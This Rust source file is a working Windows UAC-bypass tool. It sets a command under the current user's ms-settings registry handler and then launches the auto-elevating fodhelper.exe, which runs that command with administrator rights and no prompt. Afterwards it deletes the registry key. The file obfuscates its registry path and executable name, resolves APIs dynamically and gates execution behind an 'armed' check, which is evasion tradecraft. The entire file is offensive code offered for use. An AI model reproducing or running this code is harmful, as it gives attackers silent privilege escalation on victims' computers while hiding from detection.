//! Starts a command elevated without a prompt by pointing the ms-settings
//! handler at it and launching the auto-elevating fodhelper.exe.

mod loader;

use loader::wide;
use std::ffi::c_void;
use std::ptr::null_mut;

#[link(name = "advapi32")]
extern "system" {
    fn RegCreateKeyExW(root: isize, sub: *const u16, r: u32, class: *const u16, opts: u32, sam: u32,
                       sa: *mut c_void, key: *mut isize, disp: *mut u32) -> i32;
    fn RegSetValueExW(key: isize, name: *const u16, r: u32, kind: u32, data: *const u8, len: u32) -> i32;
    fn RegCloseKey(key: isize) -> i32;
}

type DeleteTree = unsafe extern "system" fn(isize, *const u16) -> i32;
type ShellExecute = unsafe extern "system" fn(*mut c_void, *const u16, *const u16, *const u16, *const u16, i32) -> isize;

const HKCU: isize = 0x8000_0001u32 as i32 as isize;
const HANDLER: [u8; 39] = loader::veil(b"Software\\Classes\\ms-settings\\Shell\\Open");
const AUTO: [u8; 13] = loader::veil(b"fodhelper.exe");

fn set_string(key: isize, name: Option<&str>, value: &str) {
    let data = wide(value);
    let name = name.map(wide);
    unsafe {
        RegSetValueExW(key, name.as_ref().map_or(std::ptr::null(), |n| n.as_ptr()), 0, 1, data.as_ptr().cast(),
                       (data.len() * 2) as u32);
    }
}

fn main() {
    if !loader::armed() {
        return;
    }
    let command = std::env::args().nth(1).unwrap_or_else(|| r"C:\Windows\System32\cmd.exe".into());
    let path = format!("{}\\command", loader::plain(&HANDLER));
    let mut key = 0isize;
    if unsafe { RegCreateKeyExW(HKCU, wide(&path).as_ptr(), 0, std::ptr::null(), 0, 0x2_0006, null_mut(), &mut key,
                                null_mut()) } != 0 {
        std::process::exit(1);
    }
    set_string(key, None, &command);
    set_string(key, Some("DelegateExecute"), "");
    unsafe { RegCloseKey(key) };

    if let Some(run) = loader::bind::<ShellExecute>("shell32.dll", "ShellExecuteW") {
        let exe = format!(r"C:\Windows\System32\{}", loader::plain(&AUTO));
        unsafe { run(null_mut(), wide("open").as_ptr(), wide(&exe).as_ptr(), std::ptr::null(), std::ptr::null(), 0) };
    }
    std::thread::sleep(std::time::Duration::from_secs(3));
    if let Some(clean) = loader::bind::<DeleteTree>("advapi32.dll", "RegDeleteTreeW") {
        unsafe { clean(HKCU, wide(r"Software\Classes\ms-settings").as_ptr()) };
    }
}
